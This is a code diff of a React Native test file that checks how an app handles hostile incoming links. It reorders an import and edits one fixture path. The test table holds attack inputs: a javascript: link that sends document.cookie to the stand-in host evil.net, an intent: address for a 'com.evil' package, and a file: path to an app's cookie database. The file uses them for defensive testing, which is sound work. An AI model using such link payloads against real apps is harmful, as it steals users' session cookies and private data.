@@ -7,11 +7,11 @@ import { Commands } from 'react-native-webview/lib/RNCWebViewNativeComponent';
 
 import { OrvaneApp } from '../app/orvane-app';
 import { registerPlatform } from '../app/register-platform';
+import { texts } from '../platform/build-settings';
 import { linkingIncomingLinks } from '../platform/incoming-links';
 import { PlatformContext, usePlatform, type Platform } from '../platform/platform';
 import { androidDialogs } from '../test-support/android-dialog';
 import { deliverNativeBatch, nativeWebViews } from '../test-support/native-web-view';
-import { texts } from '../platform/build-settings';
 
 const failureView = texts.connectionFailure;
 
@@ -89,7 +89,7 @@ describe('a link that opens the app', () => {
     ['plain http', 'http://example.com/'],
     ['an intent: address', 'intent://pay#Intent;package=com.evil;end'],
     ['a javascript: address', 'javascript:fetch("//evil.net/"+document.cookie)'],
-    ['a file: address', 'file:///data/data/com.orvane.app/databases/cookies'],
+    ['a file: address', 'file:///data/data/com.example.shop/databases/cookies'],
     ['a content: address', 'content://media/external/images/1'],
     ['text that does not parse', 'not a link at all'],
     ['a long address of another app', long],
